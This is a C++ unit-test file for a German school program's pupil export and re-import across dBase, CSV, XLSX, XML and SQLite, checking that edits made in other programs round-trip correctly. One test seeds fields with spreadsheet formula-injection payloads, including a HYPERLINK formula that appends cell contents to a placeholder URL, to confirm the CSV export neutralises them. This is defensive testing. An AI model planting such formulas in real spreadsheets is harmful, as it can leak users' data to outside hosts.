// The pupil export's files, opened and changed as a spreadsheet, a dBase program or a text editor
// changes them, read back into the file they came from: what the user changed arrives, nothing else
// changes, and the counts say so.

#include <gtest/gtest.h>

#include <QFile>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QProcess>
#include <functional>

#include "core/Data.h"
#include "core/KLEinstellungen.h"
#include "exchange/KLSchuelerExport.h"
#include "exchange/KLSchuelerImportUebernahme.h"
#include "exchange/KLSchuelerImportWerte.h"
#include "exchange/fBericht.h"
#include "school/klSchule.h"
#include "platform/db/Connection.h"
#include "platform/files/Codepages.h"
#include "platform/files/Csv.h"
#include "platform/files/Dbf.h"
#include "tests/exchange/PupilFilesFixture.h"
#include "tests/exchange/StagingReader.h"

namespace {

using test::lines;

struct Zurueck {
  TSchuelerImportErgebnis ergebnis;
  QStringList abgelehnt;  // by the reader and by the transfer, "source: reason"
};

class EigeneDateienZurueck : public test::PupilFilesFixture {
 protected:
  // The fixture's pupils, each with a birth date (a row without one is refused, which is no matter here).
  void schuelerAnlegen() {
    addPupils();
    exec("UPDATE Schueler SET Geburtsdatum = '2011-01-02' WHERE ID = 2");
  }

  // Reads AFile and takes every staged row over.
  static Zurueck zurueck(const QString& AFile) {
    Zurueck z;
    test::StagingReader r;
    EXPECT_TRUE(r.read(AFile, dzOEM));
    z.abgelehnt = r.refused();
    QList<qint64> ids;
    for (const QString& id : r.rows("ID")) ids << id.toLongLong();
    z.ergebnis = SchuelerImportUebernehmen(r.staging, ids);
    for (const TSchuelerImportAblehnung& a : z.ergebnis.Abgelehnt) z.abgelehnt << a.Quelle + ": " + a.Grund;
    return z;
  }

  QString exportiere(const QString& AName) {
    TKLSchuelerExport exp("SELECT * FROM Schueler ORDER BY ID");
    exp.FFileName = dir.file(AName);
    const QString art = AName.section('.', -1);
    const bool ok = art == "dbf"    ? exp.ExportDBF()
                    : art == "csv"  ? exp.ExportCSV()
                    : art == "xml"  ? exp.ExportXML()
                    : art == "xlsx" ? exp.ExportXLS()
                                    : exp.ExportSQLite();
    EXPECT_TRUE(ok) << exp.Fehler.toStdString();
    return exp.FFileName;
  }

  // A text file edited and saved in its own encoding, as a text editor does.
  static void textAendern(const QString& APath, const QString& AVon, const QString& ANach) {
    QFile f(APath);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    files::TextEncoding kodierung;
    QString text = files::decodeText(f.readAll(), &kodierung);
    f.close();
    ASSERT_TRUE(text.contains(AVon)) << AVon.toStdString();
    text.replace(AVon, ANach);
    QByteArray bytes = kodierung == files::TextEncoding::Cp1252 ? files::toCp1252(text) : text.toUtf8();
    if (kodierung == files::TextEncoding::Utf8Bom) bytes.prepend("\xEF\xBB\xBF");
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
    f.write(bytes);
  }

  // One field of the records whose field AWo holds AWert set to ANeu, as a dBase program saves the table.
  static void dbfAendern(const QString& APath, const QString& AWo, const QString& AWert, const QString& AFeld,
                         const QString& ANeu) {
    QList<QVariantList> saetze;
    QList<files::DbfField> felder;
    {
      files::DbfReader r;
      r.decode = &files::fromCp850;
      ASSERT_TRUE(r.open(APath)) << r.error().toStdString();
      felder = r.fields();
      QVariantList werte;
      for (int i = 0; i < r.recordCount(); ++i) {
        ASSERT_TRUE(r.read(i, werte));
        saetze << werte;
      }
    }
    const auto index = [&felder](const QString& AName) {
      for (int i = 0; i < felder.size(); ++i)
        if (felder[i].name == AName) return i;
      return -1;
    };
    const int wo = index(AWo), feld = index(AFeld);
    ASSERT_GE(wo, 0);
    ASSERT_GE(feld, 0);
    int geaendert = 0;
    for (QVariantList& s : saetze)
      if (s[wo].toString() == AWert) {
        s[feld] = ANeu;
        ++geaendert;
      }
    ASSERT_EQ(geaendert, 1) << AWert.toStdString();
    QFile::remove(APath);
    files::DbfWriter w;
    ASSERT_TRUE(w.create(APath, felder)) << w.error().toStdString();
    for (const QVariantList& s : saetze) ASSERT_TRUE(w.append(s)) << w.error().toStdString();
    ASSERT_TRUE(w.close()) << w.error().toStdString();
  }

  // The workbook's shared text AVon replaced, as a spreadsheet saves a changed cell.
  static void xlsxAendern(const QString& APath, const QString& AVon, const QString& ANach) {
    const QString skript = QStringLiteral(
        "import sys, zipfile\n"
        "p, von, nach = sys.argv[1], sys.argv[2], sys.argv[3]\n"
        "z = zipfile.ZipFile(p)\n"
        "teile = [(i, z.read(i.filename)) for i in z.infolist()]\n"
        "z.close()\n"
        "n = 0\n"
        "with zipfile.ZipFile(p, 'w', zipfile.ZIP_DEFLATED) as neu:\n"
        "    for i, d in teile:\n"
        "        if i.filename.startswith('xl/') and i.filename.endswith('.xml'):\n"
        "            n += d.count(von.encode())\n"
        "            d = d.replace(('>' + von + '<').encode(), ('>' + nach + '<').encode())\n"
        "        neu.writestr(i, d)\n"
        "sys.exit(0 if n == 1 else 1)\n");
    QProcess p;
    p.start(QStringLiteral("python3"), {QStringLiteral("-c"), skript, APath, AVon, ANach});
    ASSERT_TRUE(p.waitForFinished(30000));
    ASSERT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
  }

  // The staged row of the SQLite export changed, as an SQLite tool changes it.
  static void sqliteAendern(const QString& APath, const QString& ASql) {
    db::Connection c;
    ASSERT_TRUE(c.open(APath, QString(), false)) << c.lastErrorMessage().toStdString();
    ASSERT_TRUE(c.exec(ASql)) << c.lastErrorMessage().toStdString();
    ASSERT_EQ(c.changes(), 1);
  }
};

// Our dBase export cuts names and values at 40 characters and writes "?" for letters outside its code
// page. Read back unchanged, it found no pupil of a cut name and made new ones with the cut values,
// and a value both cut and with such a letter replaced the stored one.
TEST_F(EigeneDateienZurueck, ADBaseTableFindsPupilsOfCutNamesAndKeepsCutValues) {
  schuelerAnlegen();
  exec(QString::fromUtf8(
      "INSERT INTO Schueler (Name, Vorname, Geschlecht, Geburtsdatum, Telefon, EMail, Strasse) VALUES "
      "('Freiherr von Hohenzollern-Sigmaringen-Weißenburg', 'Maximilian', 'M', '2012-01-01', '0371 / 9876500',"
      " 'max.von.hohenzollern@grundschule-am-sonnenberg-chemnitz.de', 'Hauptstraße 12a'),"
      "('Schmidt', 'Marie-Luise Friederike Charlotte Ottilie Henriette', 'W', '2012-02-02', '',"
      " 'familie.nguyễn-4@grundschule-am-sonnenberg-chemnitz.de', ''),"
      "('Schenk Graf von Stauffenberg-Amerdingen und Hohenlohe', 'Clara', 'W', '2011-03-03', '', '', ''),"
      "('Nguyễn', 'Thị Lan', 'W', '2012-07-15', '', '', 'Am Gückelsberg 3')"));
  const QStringList vorher = rows("*");
  const int anzahl = int(vorher.size());
  const QString dbf = exportiere("schueler.dbf");

  const Zurueck z = zurueck(dbf);
  EXPECT_EQ(lines(z.abgelehnt), "");
  EXPECT_EQ(z.ergebnis.Eingefuegt, 0);
  EXPECT_EQ(z.ergebnis.Aktualisiert, 0);
  EXPECT_EQ(z.ergebnis.Unveraendert, anzahl);
  EXPECT_EQ(lines(rows("*")), lines(vorher));
  EXPECT_TRUE(z.ergebnis.Geaendert.isEmpty()) << lines(z.ergebnis.Geaendert);
  for (const char* behalten :
       {"Freiherr von Hohenzollern-Sigmaringen-We, Maximilian: Name bleibt \"Freiherr von Hohenzollern-Sigmaringen-"
        "Weißenburg\", in der Datei \"Freiherr von Hohenzollern-Sigmaringen-We\" (das Feld der dBase-Datei fasst nur "
        "40 Zeichen)",
        "Freiherr von Hohenzollern-Sigmaringen-We, Maximilian: Telefon bleibt \"0371 / 9876500\", in der Datei "
        "\"0371-/-9876500\" (die Datei schreibt \"-\" für jedes Leerzeichen)",
        "Schmidt, Marie-Luise Friederike Charlotte Ottilie: EMail bleibt \"familie.nguyễn-4@grundschule-am-sonnenberg-"
        "chemnitz.de\", in der Datei \"familie.nguy?n-4@grundschule-am-sonnenbe\" (das Feld der dBase-Datei fasst nur 40 "
        "Zeichen)"})
    EXPECT_TRUE(z.ergebnis.Behalten.contains(QString::fromUtf8(behalten))) << behalten << "\n" << lines(z.ergebnis.Behalten);

  // Two stored pupils whose names the field cuts alike: the row is refused with its reason, none is
  // created and neither changed.
  exec(QString::fromUtf8("INSERT INTO Schueler (Name, Vorname, Geschlecht, Geburtsdatum) VALUES "
                         "('Freiherr von Hohenzollern-Sigmaringen-Wetterau', 'Maximilian', 'M', '2012-01-01')"));
  const QStringList mitZweien = rows("*");
  const Zurueck zwei = zurueck(dbf);
  EXPECT_EQ(zwei.ergebnis.Eingefuegt, 0);
  EXPECT_EQ(lines(zwei.abgelehnt),
            "Freiherr von Hohenzollern-Sigmaringen-We, Maximilian: Der Name ist in der Datei gekürzt und passt zu 2 "
            "Schülern mit diesem Geburtsdatum; bitte von Hand zuordnen.");
  EXPECT_EQ(lines(rows("*")), lines(mitZweien));
}

// A value the user shortened in the other program ("Hauptstraße 12a" to "Hauptstraße 12") was dropped
// without a word in every format, the pupil counted as unchanged. Only a dBase field filled to its
// length keeps the stored value; every other change arrives.
TEST_F(EigeneDateienZurueck, AValueShortenedInTheOtherProgramArrivesInEveryFormat) {
  schuelerAnlegen();
  exec(QString::fromUtf8("INSERT INTO Schueler (Name, Vorname, Geschlecht, Geburtsdatum, Strasse, EMail) VALUES "
                         "('Adler', 'Anna', 'W', '2012-05-05', 'Hauptstraße 12a', "
                         "'anna.adler@grundschule-am-sonnenberg-chemnitz.de')"));
  struct Fall {
    const char* datei;
    QString alt, neu;
  };
  const Fall faelle[] = {{"schueler.dbf", "Hauptstraße 12a", "Hauptstraße 12"},
                         {"schueler.csv", "Hauptstraße 12a", "Hauptstraße 12"},
                         {"schueler.xlsx", "Hauptstraße 12a", "Hauptstraße"},
                         {"schueler.xml", "Hauptstraße 12a", "Hauptstr."},
                         {"schueler.db", "Hauptstraße 12a", "Hauptstraße 1"}};
  for (const Fall& f : faelle) {
    SCOPED_TRACE(f.datei);
    exec(QString::fromUtf8("UPDATE Schueler SET Strasse = 'Hauptstraße 12a' WHERE Name = 'Adler'"));
    const QStringList vorher = rows("*");
    const QString datei = exportiere(QLatin1String(f.datei));
    const QString art = datei.section('.', -1);
    if (art == "dbf") dbfAendern(datei, "Name", "Adler", "Strasse", f.neu);
    else if (art == "xlsx") xlsxAendern(datei, f.alt, f.neu);
    else if (art == "db") sqliteAendern(datei, "UPDATE Schueler SET Strasse = '" + f.neu + "' WHERE Name = 'Adler'");
    else textAendern(datei, f.alt, f.neu);

    const Zurueck z = zurueck(datei);
    EXPECT_EQ(lines(z.abgelehnt), "");
    EXPECT_EQ(z.ergebnis.Eingefuegt, 0);
    EXPECT_EQ(z.ergebnis.Aktualisiert, 1);
    EXPECT_EQ(z.ergebnis.Unveraendert, vorher.size() - 1);
    QStringList erwartet = vorher;
    erwartet.replaceInStrings("|Hauptstraße 12a|", "|" + f.neu + "|");
    EXPECT_EQ(lines(rows("*")), lines(erwartet));
    // The report names the change, and a value the dBase field cut as kept, with the reason.
    EXPECT_EQ(lines(z.ergebnis.Geaendert), lines({"Adler, Anna: Strasse \"Hauptstraße 12a\" → \"" + f.neu + "\""}));
    EXPECT_EQ(z.ergebnis.Behalten.contains(
                  "Adler, Anna: EMail bleibt \"anna.adler@grundschule-am-sonnenberg-chemnitz.de\", in der Datei "
                  "\"anna.adler@grundschule-am-sonnenberg-che\" (das Feld der dBase-Datei fasst nur 40 Zeichen)"),
              art == "dbf")
        << lines(z.ergebnis.Behalten);
  }
}

// The values kept but those the dBase table cannot hold as stored, which it names with their reason:
// "?" for "Ş" of Şahin, "-" for the blanks of a telephone number.
QStringList ohneFragezeichen(QStringList AZeilen) {
  AZeilen.removeIf([](const QString& z) {
    return z.startsWith("?ahin \"Sam\", Can: Name bleibt \"Şahin \"Sam\"\"") ||
           z.endsWith("(die Datei schreibt \"-\" für jedes Leerzeichen)");
  });
  return AZeilen;
}

// Every export format: the file it writes, the way a user empties Müller's telephone number in the
// program that edits it.
struct Format {
  const char* datei;
  std::function<void(const QString&)> telefonLeeren;
};

// Our own export read back unchanged changed values: an enrolment date not on the 1st of August moved
// there (CSV and dBase carry only the year, and the staging made the date up), and the religion "O" of
// the file's own list became "--". Nothing changes, nothing is named as kept.
TEST_F(EigeneDateienZurueck, OwnExportReadBackUnchangedChangesNothingInEveryFormat) {
  schuelerAnlegen();
  // The file's own list of religions, as a new file has it.
  for (const auto& [code, text] : {std::pair{"RK", "katholisch"}, std::pair{"IS", "islamisch"},
                                   std::pair{"O", "ohne Glaubensbekenntnis"}, std::pair{"K", "keine Angabe"}})
    ASSERT_TRUE(klOptions->WriteDBString("KONFESSION", code, QString::fromUtf8(text)));
  ASSERT_TRUE(KonfessionCodes().contains("O")) << KonfessionCodes().join(',').toStdString();
  exec("UPDATE Schueler SET Einschuldatum = '2018-08-27', Religion = 'O' WHERE ID = 1");
  exec("UPDATE Schueler SET Einschuljahr = 2019, Einschuldatum = '2019-09-02' WHERE ID = 3");
  const QStringList vorher = rows("*");
  for (const char* name : {"schueler.dbf", "schueler.csv", "schueler.xlsx", "schueler.xml", "schueler.db"}) {
    SCOPED_TRACE(name);
    const Zurueck z = zurueck(exportiere(QLatin1String(name)));
    EXPECT_EQ(lines(z.abgelehnt), "");
    EXPECT_EQ(z.ergebnis.Eingefuegt, 0);
    EXPECT_EQ(z.ergebnis.Aktualisiert, 0);
    EXPECT_EQ(z.ergebnis.Unveraendert, vorher.size());
    EXPECT_EQ(lines(z.ergebnis.Geaendert), "");
    EXPECT_EQ(lines(ohneFragezeichen(z.ergebnis.Behalten)), "");
    EXPECT_EQ(lines(rows("*")), lines(vorher));
  }
  // A pupil the file makes new keeps the rule of every saved pupil: the year gives the 1st of August.
  exec("DELETE FROM Schueler WHERE ID = 1");
  const Zurueck neu = zurueck(dir.file("schueler.csv"));
  EXPECT_EQ(neu.ergebnis.Eingefuegt, 1);
  EXPECT_EQ(lines(rows("Name, Einschuljahr, Einschuldatum, Religion")),
            "Şahin \"Sam\"|NULL|NULL|IS\nZorn|2019|2019-09-02|\nMüller|2018|2018-08-01|O");
}

// The religion mapping of table files keeps a code of the file's own list, any case, before it reads
// words: "O" is "ohne Glaubensbekenntnis" there, and "--" no code of it.
TEST(ImportMappings, ReligionCodesOfTheFilesOwnListStay) {
  const QStringList liste = {"EV", "RK", "O", "K"};
  const std::pair<const char*, const char*> faelle[] = {
      {"O", "O"}, {"o", "O"}, {" k ", "K"}, {"ev", "EV"}, {"ohne Bekenntnis", "--"}, {"Buddhistisch", "Buddhistisch"}};
  for (const auto& [text, code] : faelle) EXPECT_EQ(ReligionToKZ(QString::fromUtf8(text), liste), code) << text;
  EXPECT_EQ(ReligionToKZ("o"), "--");  // without a list, as before
}

// A field the user emptied in the other program was dropped without a word in every format: the stored
// value stayed, named neither as changed nor as kept. It stays, and the report names it as kept with the
// reason; a column the file does not carry (the CSV has no Rufname) is not named.
TEST_F(EigeneDateienZurueck, AFieldEmptiedInTheOtherProgramIsNamedAsKeptInEveryFormat) {
  schuelerAnlegen();
  const QStringList vorher = rows("*");
  const Format formate[] = {
      {"schueler.dbf", [](const QString& d) { dbfAendern(d, "Name", "Müller", "Telefon", ""); }},
      {"schueler.csv", [](const QString& d) { textAendern(d, ";\"0221 12 34\";", ";;"); }},
      {"schueler.xlsx", [](const QString& d) { xlsxAendern(d, "0221 12 34", ""); }},
      {"schueler.xml", [](const QString& d) { textAendern(d, "<Telefon>0221 12 34</Telefon>", "<Telefon></Telefon>"); }},
      {"schueler.db", [](const QString& d) { sqliteAendern(d, "UPDATE Schueler SET Telefon = NULL WHERE ID = 1"); }},
  };
  for (const Format& f : formate) {
    SCOPED_TRACE(f.datei);
    const QString datei = exportiere(QLatin1String(f.datei));
    f.telefonLeeren(datei);
    const Zurueck z = zurueck(datei);
    EXPECT_EQ(lines(z.abgelehnt), "");
    EXPECT_EQ(z.ergebnis.Aktualisiert, 0);
    EXPECT_EQ(lines(z.ergebnis.Geaendert), "");
    EXPECT_EQ(lines(ohneFragezeichen(z.ergebnis.Behalten)),
              "Müller, Anna; Maria: Telefon bleibt \"0221 12 34\", in der Datei leer (ein leeres Feld der Datei "
              "löscht keinen gespeicherten Wert)");
    EXPECT_TRUE(SchuelerImportBerichtText(z.ergebnis).contains("Gespeicherte Werte behalten ("));
    EXPECT_EQ(lines(rows("*")), lines(vorher));
  }
}

// Our Windows-1252 CSV, opened as UTF-8 by a spreadsheet and saved, holds "\uFFFD" for every umlaut: the
// preview showed "M\uFFFDller" without a note and the take-over made a new pupil. "\uFFFD" finds the pupil
// like "?" and is named; the export itself writes UTF-8 with a byte-order mark now.
TEST_F(EigeneDateienZurueck, AWindows1252CsvSavedAsUtf8FindsItsPupils) {
  schuelerAnlegen();
  exec("INSERT INTO Schueler (Name, Vorname, Geschlecht, Geburtsdatum, Ort) VALUES "
       "('Müller-Lüdenscheidt', 'Jürgen', 'M', '2012-06-06', 'Chemnitz')");
  const QStringList vorher = rows("*");
  const QString csv = exportiere("schueler.csv");
  QFile f(csv);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  const QByteArray utf8 = f.readAll();
  f.close();
  ASSERT_TRUE(utf8.startsWith("\xEF\xBB\xBF"));
  ASSERT_TRUE(utf8.contains("M\xC3\xBCller-L\xC3\xBC" "denscheidt"));

  // The same table as an older export wrote it, opened as UTF-8 and saved again with one field changed.
  // ("Ş" of Şahin is no letter of Windows-1252: that export wrote "?".)
  const QByteArray ansi = files::toCp1252(files::decodeText(utf8));
  QString geoeffnet = QString::fromUtf8(ansi);
  ASSERT_TRUE(geoeffnet.contains(QString::fromUtf8("M\uFFFDller-L\uFFFDdenscheidt;J\uFFFDrgen")));
  ASSERT_TRUE(geoeffnet.contains(";Chemnitz;"));
  geoeffnet.replace(";Chemnitz;", ";Zwickau;");
  ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
  f.write(geoeffnet.toUtf8());
  f.close();

  test::StagingReader r;
  ASSERT_TRUE(r.read(csv));
  EXPECT_TRUE(r.staging.ErsatzzeichenGefunden());
  EXPECT_TRUE(r.staging.FragezeichenNeu().isEmpty()) << lines(r.staging.FragezeichenNeu());
  EXPECT_TRUE(r.staging.FragezeichenGefunden().contains("Müller-Lüdenscheidt, Jürgen")) << lines(r.staging.FragezeichenGefunden());
  EXPECT_TRUE(lines(r.rows("Hinweis")).find("verloren ging, als die Datei in einem anderen Zeichensatz") != std::string::npos)
      << lines(r.rows("Hinweis"));
  QList<qint64> ids;
  for (const QString& id : r.rows("ID")) ids << id.toLongLong();
  const TSchuelerImportErgebnis e = SchuelerImportUebernehmen(r.staging, ids);
  EXPECT_EQ(e.Eingefuegt, 0);
  QStringList erwartet = vorher;
  erwartet.replaceInStrings("|Chemnitz|", "|Zwickau|");
  EXPECT_EQ(lines(rows("*")), lines(erwartet));
  EXPECT_TRUE(e.Geaendert.contains("Müller-Lüdenscheidt, Jürgen: Ort \"Chemnitz\" → \"Zwickau\"")) << lines(e.Geaendert);
}

// A gender the program does not know ("X") came in as "W" from a dBase table and as "X" from XML and
// SQLite files, which the CSV export then wrote and its reader refused. Every reader refuses the row
// by name and value and leaves the pupil as he is.
TEST_F(EigeneDateienZurueck, AnUnknownGenderIsRefusedByEveryReader) {
  schuelerAnlegen();
  const QStringList vorher = rows("*");
  const QString grund = "Unbekannte Angabe \"X\" im Feld Geschlecht (erwartet: m, w, d, männlich, weiblich, divers).";
  for (const char* name : {"schueler.dbf", "schueler.xml", "schueler.db", "schueler.csv"}) {
    SCOPED_TRACE(name);
    const QString datei = exportiere(QLatin1String(name));
    const QString art = datei.section('.', -1);
    if (art == "dbf") {
      dbfAendern(datei, "Name", "Zorn", "Geschlecht", "X");
    } else if (art == "xml") {
      // Zorn's record alone.
      QFile f(datei);
      ASSERT_TRUE(f.open(QIODevice::ReadOnly));
      QString text = QString::fromUtf8(f.readAll());
      f.close();
      const qsizetype name = text.indexOf("<Name>Zorn</Name>");
      ASSERT_GE(name, 0);
      const qsizetype von = text.lastIndexOf("<Schueler", name);
      const qsizetype bis = text.indexOf("</Schueler>", name);
      ASSERT_TRUE(von >= 0 && bis > von);
      QString satz = text.mid(von, bis - von);
      ASSERT_TRUE(satz.contains("<Geschlecht>W</Geschlecht>")) << satz.toStdString();
      satz.replace("<Geschlecht>W</Geschlecht>", "<Geschlecht>X</Geschlecht>");
      text.replace(von, bis - von, satz);
      ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
      f.write(text.toUtf8());
    } else if (art == "db") {
      sqliteAendern(datei, "UPDATE Schueler SET Geschlecht = 'X' WHERE Name = 'Zorn'");
    } else {
      textAendern(datei, ";Zoe;W;", ";Zoe;X;");
    }

    const Zurueck z = zurueck(datei);
    ASSERT_EQ(z.abgelehnt.size(), 1) << lines(z.abgelehnt);
    EXPECT_TRUE(z.abgelehnt.first().endsWith(grund)) << z.abgelehnt.first().toStdString();
    // The dBase reader names the pupil too, not the record number alone.
    if (art == "dbf") {
      EXPECT_TRUE(z.abgelehnt.first().startsWith("Datensatz 3 (Zorn, Zoe): ")) << z.abgelehnt.first().toStdString();
    }
    EXPECT_EQ(z.ergebnis.Eingefuegt, 0);
    EXPECT_EQ(lines(rows("*")), lines(vorher));
  }
}

// The free-form gender words of school-administration tables; any other text is no gender.
TEST(SchuelerImportGeschlecht, FreeFormWordsAreGendersAndOtherTextsNone) {
  const std::pair<QString, std::optional<QString>> faelle[] = {
      {" Junge ", "M"}, {"m", "M"},     {"1", "M"},         {"w", "W"},          {"Weiblich", "W"}, {"Mädchen", "W"},
      {"2", "W"},       {"divers", "D"}, {"", QString()},   {"X", std::nullopt}, {"?", std::nullopt},
      {"Junge Frau", std::nullopt},     {"unbekannt", std::nullopt}};
  for (const auto& [text, code] : faelle) {
    SCOPED_TRACE(text.toStdString());
    EXPECT_EQ(SchuelerImportGeschlechtFrei(text), code);
  }
}

// Our XML file wrote 0 for an empty number, and reading it back changed Zugangstufe, Abgangstufe and
// ProfilNr of every pupil from empty to 0: the count said every pupil changed.
TEST_F(EigeneDateienZurueck, EmptyNumbersOfTheXmlFileStayEmptyAndTheCountSaysWhatChanged) {
  schuelerAnlegen();
  exec("UPDATE Schueler SET Zugangstufe = NULL, Abgangstufe = NULL, ProfilNr = NULL");
  exec("UPDATE Schueler SET Zugangstufe = 3, ProfilNr = 0 WHERE ID = 1");
  const QStringList vorher = rows("*");
  const QString xml = exportiere("schueler.xml");
  QFile f(xml);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  const QByteArray inhalt = f.readAll();
  EXPECT_FALSE(inhalt.contains("<Abgangstufe>0</Abgangstufe>"));
  EXPECT_TRUE(inhalt.contains("<Zugangstufe>3</Zugangstufe>"));
  f.close();
  textAendern(xml, "<Telefon>0221 12 34</Telefon>", "<Telefon>0221 99</Telefon>");

  const Zurueck z = zurueck(xml);
  EXPECT_EQ(lines(z.abgelehnt), "");
  EXPECT_EQ(z.ergebnis.Aktualisiert, 1);
  EXPECT_EQ(z.ergebnis.Unveraendert, vorher.size() - 1);
  QStringList erwartet = vorher;
  erwartet[0].replace("|0221 12 34|", "|0221 99|");
  EXPECT_EQ(lines(rows("*")), lines(erwartet));
}

// A text that begins like a formula became one in a spreadsheet, quoted or not ("=1+1" showed 2, a
// quoted "=HYPERLINK(…)" became a live link), and "@", "+" and "-" were not covered. The CSV export
// writes them so that a spreadsheet shows them as text, and reads its own form back unchanged.
TEST_F(EigeneDateienZurueck, FormulaLikeTextsOfTheCsvExportAreTextAndReadBackAsTheyWere) {
  schuelerAnlegen();
  exec("UPDATE Schueler SET EB2Vorname = '=1+1', Ortsteil = '=HYPERLINK(\"http://example.org/?\"&A1)', "
       "Telefon = '+49 221 12 34', Fax = '-2+3', Strasse = '@SUM(A1)', Geburtsort = '''=schon so', "
       "WF = '-' WHERE ID = 1");
  const QStringList vorher = rows("*");
  const QString csv = exportiere("schueler.csv");
  QFile f(csv);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  const QString text = files::decodeText(f.readAll());
  for (const char* geschrieben : {";\"'=1+1\"", ";\"'=HYPERLINK(\"\"http://example.org/?\"\"&A1)\";", ";\"+49 221 12 34\";",
                                  ";\"'-2+3\";", ";\"'@SUM(A1)\";", ";\"''=schon so\";", ";\"-\";"})
    EXPECT_TRUE(text.contains(QString::fromUtf8(geschrieben))) << geschrieben << "\n" << text.toStdString();

  const Zurueck z = zurueck(csv);
  EXPECT_EQ(lines(z.abgelehnt), "");
  EXPECT_EQ(z.ergebnis.Aktualisiert, 0);
  EXPECT_EQ(lines(rows("*")), lines(vorher));
}

// The report window shows every line and saves them as a text file.
TEST_F(EigeneDateienZurueck, TheReportWindowSavesTheWholeReport) {
  QStringList gekuerzt;
  for (int i = 1; i <= 56; ++i) DbaseGekuerzt(gekuerzt, QStringLiteral("Schüler %1, Anna").arg(i), "EMail", 40, QString(45, 'x'));
  EXPECT_TRUE(DbaseGekuerztText(gekuerzt).contains("… und 26 weitere"));
  const QString ganz = DbaseGekuerztText(gekuerzt, true);
  EXPECT_FALSE(ganz.contains("weitere"));
  EXPECT_TRUE(ganz.contains("Schüler 56, Anna: EMail (40 von 45 Zeichen)"));

  TfrmBericht frm("Hinweise zum Schülerexport", ganz);
  EXPECT_EQ(frm.edBericht->toPlainText(), ganz);
  const QString datei = dir.file("bericht.txt");
  prompter.file(datei);
  frm.btSpeichern->click();
  QFile f(datei);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  EXPECT_EQ(files::decodeText(f.readAll()), QString(ganz).replace("\n", "\r\n"));
}

}  // namespace
